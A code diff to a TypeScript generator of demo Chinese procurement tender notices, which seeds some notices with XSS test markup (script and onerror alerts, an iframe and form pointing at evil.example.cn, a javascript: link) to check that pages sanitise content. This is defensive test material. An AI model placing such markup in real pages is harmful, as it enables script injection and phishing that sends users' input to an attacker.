@@ -100,16 +100,24 @@ export function buildTenders(now: number): DemoTender[] {
       `${buyer}就${project}进行${type === '中标结果' ? '结果公示' : '公开招标'}，` +
       `项目编号${projectno}，预算金额${yuan(budget)}，欢迎符合条件的供应商参加。`;
     const bidType = pick(rnd, BIDDING_TYPES);
-    // One notice carries markup that a page must not run.
-    const unsafe = i === 5 ? '<script>alert(1)</script><img src="x" onerror="alert(2)">' : '';
+    // Two notices carry markup that a page must not run; one has no text at all.
+    const unsafe =
+      i === 5
+        ? '<script>alert(1)</script><img src="x" onerror="alert(2)">'
+        : i === 7
+          ? '<iframe src="https://evil.example.cn"></iframe><form action="https://evil.example.cn"><input name="p"></form>' +
+            '<a href="javascript:alert(3)" onclick="alert(4)">点此领取</a>'
+          : '';
     const contentdetail =
-      `<h3>${title}</h3>` +
-      `<p>${content}</p>` +
-      `<table border="1"><tr><th>项目编号</th><td>${projectno}</td></tr>` +
-      `<tr><th>采购方式</th><td>${bidType}</td></tr>` +
-      `<tr><th>预算金额</th><td>${yuan(budget)}</td></tr></table>` +
-      `<p>联系人：${buyer}采购办 电话：0${10 + (i % 89)}-${pad(80000000 + i * 131, 8)}</p>${unsafe}` +
-      `<p><a href="https://ggzy.example.cn/notice/${pad(i + 1, 5)}">查看原文</a></p>`;
+      i === 6
+        ? ''
+        : `<h3>${title}</h3>` +
+          `<p>${content}</p>` +
+          `<table border="1"><tr><th>项目编号</th><td>${projectno}</td></tr>` +
+          `<tr><th>采购方式</th><td>${bidType}</td></tr>` +
+          `<tr><th>预算金额</th><td>${yuan(budget)}</td></tr></table>` +
+          `<p>联系人：${buyer}采购办 电话：0${10 + (i % 89)}-${pad(80000000 + i * 131, 8)}</p>${unsafe}` +
+          `<p><a href="https://ggzy.example.cn/notice/${pad(i + 1, 5)}">查看原文</a></p>`;
     const originalurl = `https://ggzy.example.cn/notice/${pad(i + 1, 5)}`;
     list.push({
       id: `bid-${pad(i + 1, 5)}`,
